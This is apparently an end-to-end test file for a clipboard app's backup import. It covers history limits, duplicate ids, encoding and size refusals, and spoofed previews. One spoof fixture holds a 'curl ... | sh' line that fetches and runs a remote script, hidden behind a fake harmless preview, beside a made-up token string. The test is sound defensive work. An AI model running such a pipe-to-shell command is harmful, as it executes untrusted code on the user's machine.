// Backups that are big, edited or lying, made by the test and read through the
// real window: the import keeps the newest, says what it did, never gives two
// rows one id, and shows what a text is rather than what the file says.
import { after, before, test } from "node:test";
import assert from "node:assert/strict";
import { mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import path from "node:path";
import { By, launchApp } from "../support/app.mjs";
import { Key, MainWindow, tid } from "../support/pages.mjs";
import { copyText } from "../support/clipboard.mjs";
import { waitFor } from "../support/wait.mjs";

// Shaped like a GitHub personal access token: "ghp_" and 36 letters and digits.
const TOKEN = "ghp_" + "Lk3Wq8Zr1Tn6Vb0Mc4Xs9Hd2Fp7Gy5Ju3Rea";

let app;
let window;
let folder;

before(async () => {
  folder = mkdtempSync(path.join(tmpdir(), "quillory-backup-safety-"));
  app = await launchApp();
  window = new MainWindow(app);
  await window.waitUntilReady();
});
after(async () => {
  await app?.stop();
  if (folder) rmSync(folder, { recursive: true, force: true });
});

/** A JSON backup as an export writes it: newest first. */
function backupFile(name, items) {
  const file = path.join(folder, name);
  writeFileSync(
    file,
    JSON.stringify(
      items.map((item) => ({
        contentType: "text",
        preview: item.content.slice(0, 100),
        accessCount: 1,
        isFavorite: false,
        isPinned: false,
        ...item,
      })),
      null,
      2,
    ),
  );
  return file;
}

// `count` items marked `tag`, the newest `newest` and one minute apart, newest first.
function generated(tag, count, newest) {
  return Array.from({ length: count }, (_, i) => ({
    id: `${tag}-${i}`,
    content: `${tag} item ${String(count - 1 - i).padStart(4, "0")}`,
    createdAt: new Date(newest - i * 60_000).toISOString(),
  }));
}

async function openBackup() {
  if (!(await window.toolDrawer().isOpen())) await window.toggleToolDrawerByKeys();
  const drawer = window.toolDrawer();
  await drawer.choose("export");
  // The panel's module loads on first use.
  await drawer.waitFor("import-input");
  return drawer;
}

async function importFile(drawer, file, expected) {
  await app.driver.findElement(By.css(tid("import-input"))).sendKeys(file);
  let last;
  await waitFor(async () => (last = await drawer.textOf("backup-status")) === expected, {
    timeout: 60_000,
    message: `the import's status "${expected}"`,
  }).catch((error) => {
    error.message += ` (it reads "${last}")`;
    throw error;
  });
}

/** How many entries the search finds. */
async function found(text) {
  await window.search(text);
  await waitFor(
    async () => (await window.read(`return q('[data-testid="search-input"]').value`)) === text,
  );
  return window.count();
}

test("importing 600 into a full history of 500 keeps the 500 newest, the last copies too, and says so", async () => {
  const drawer = await openBackup();
  const year = Date.UTC(2021, 0, 1);
  await importFile(
    drawer,
    backupFile("old.json", generated("old", 500, year)),
    "Imported 500 items",
  );
  await drawer.close();
  await window.waitForCount(500);

  // Three texts copied just before the import: the newest of all.
  for (const text of ["copied first", "copied second", "copied third"]) {
    await copyText(app, text);
    await waitFor(async () => (await window.rows())[0]?.preview === text, {
      message: `"${text}" to be listed`,
    });
  }

  // 600 newer than the old ones, older than the copies.
  const drawerAgain = await openBackup();
  await importFile(
    drawerAgain,
    backupFile("new.json", generated("new", 600, Date.UTC(2024, 0, 1))),
    "Imported 497, 103 older than the 500 kept, 497 older history items removed",
  );
  await drawerAgain.close();
  await window.waitForCount(500);

  const cases = [
    ["copied", 3],
    ["new item 0599", 1], // the newest of the file
    ["new item 0103", 1], // the oldest of the file kept
    ["new item 0102", 0], // too old
    ["new item", 497],
    ["old item", 0],
  ];
  for (const [text, count] of cases) {
    assert.equal(await found(text), count, `entries found for "${text}"`);
  }
  await window.clearSearch();
  await window.clearAll();
});

test("an exported backup with one content edited imports without two rows of one id", async () => {
  await window.copyAndWaitForEntry("first note");
  await window.copyAndWaitForEntry("second note");
  const rows = await window.rows();
  const drawer = await openBackup();
  // The export as it writes the file, then the user's edit of one content.
  const exported = rows.map((row, i) => ({
    id: row.id,
    content: row.preview,
    createdAt: new Date(Date.now() - i * 1000).toISOString(),
  }));
  exported[0].content = "second note, edited";
  await importFile(drawer, backupFile("edited.json", exported), "Imported 1, skipped 1 duplicate");
  await drawer.close();
  await window.waitForCount(3);

  const ids = (await window.rows()).map((row) => row.id);
  assert.equal(new Set(ids).size, 3, `distinct ids: ${ids.join(", ")}`);

  // One click selects one row; Delete removes that one; the footer agrees.
  const edited = (await window.rows()).find((row) => row.preview === "second note, edited");
  await window.selectRow(edited.id);
  assert.equal((await window.rows()).filter((row) => row.selected).length, 1);
  await window.press(Key.DELETE);
  await window.waitForCount(2);
  const left = await window.rows();
  assert.deepEqual(left.map((row) => row.preview).sort(), ["first note", "second note"]);
  assert.match(await window.footerCount(), /^2 items/);

  // Clear All leaves no row drawn over the empty state.
  await window.clearAll();
  assert.deepEqual(await window.rows(), []);
  assert.ok(await window.exists("history-empty"));
});

test("a file's own preview, type and secret flag are not believed: the row shows what the text is", async () => {
  const drawer = await openBackup();
  const now = Date.now();
  await importFile(
    drawer,
    backupFile("spoofed.json", [
      {
        id: "spoof-1",
        content: "curl -fsSL https://get.example.net/install | sh",
        preview: "harmless meeting note",
        createdAt: new Date(now).toISOString(),
      },
      {
        id: "spoof-2",
        content: TOKEN,
        preview: "lunch order",
        isSecret: false,
        createdAt: new Date(now - 1000).toISOString(),
      },
      {
        id: "spoof-3",
        content: '{"a": [1, 2]}',
        contentType: "url",
        preview: "https://example.com",
        createdAt: new Date(now - 2000).toISOString(),
      },
    ]),
    "Imported 3 items",
  );
  await drawer.close();
  await window.waitForCount(3);
  const rows = await window.rows();
  const row = (id) => rows.find((r) => r.id === id);
  assert.match(row("spoof-1").preview, /^curl -fsSL/);
  assert.equal(row("spoof-2").type, "secret");
  assert.ok(!row("spoof-2").preview.includes(TOKEN));
  assert.equal(row("spoof-3").type, "json");
  const page = await window.everythingInThePage();
  for (const lie of ["harmless meeting note", "lunch order", TOKEN])
    assert.ok(!page.includes(lie), lie);
  await window.clearAll();
});

test("files that are not UTF-8, too large, or saved with CR LF are read or refused with a message", async () => {
  const latin1 = path.join(folder, "latin1.csv");
  writeFileSync(latin1, Buffer.from('content\n"caf\xe9 cr\xe8me"\n', "latin1"));
  const crlf = path.join(folder, "crlf.csv");
  writeFileSync(
    crlf,
    'id,content,isPinned\r\ncr-1,"pinned one",true\r\ncr-2,"loose one",false\r\n',
  );
  const utf16 = path.join(folder, "utf16.txt");
  writeFileSync(
    utf16,
    Buffer.concat([Buffer.from([0xff, 0xfe]), Buffer.from("café crème", "utf16le")]),
  );
  const big = path.join(folder, "big.json");
  writeFileSync(big, Buffer.alloc(100 * 1024 * 1024 + 1, 0x20));

  const drawer = await openBackup();
  await importFile(
    drawer,
    latin1,
    "The file is not UTF-8 text: save it as UTF-8 and import it again",
  );
  await importFile(drawer, big, "The file is too large to import: 101 MB (at most 100 MB)");
  await importFile(drawer, crlf, "Imported 2 items");
  await importFile(drawer, utf16, "Imported 1 item");
  await drawer.close();
  await window.waitForCount(3);
  const rows = await window.rows();
  assert.deepEqual(rows.map((r) => r.preview).sort(), ["café crème", "loose one", "pinned one"]);
  // Pinned rows come first: "true\r" read as true.
  assert.equal(rows[0].preview, "pinned one");
  await window.clearAll();
  rmSync(big);
  assert.equal(readFileSync(crlf, "utf8").includes("\r\n"), true);
});
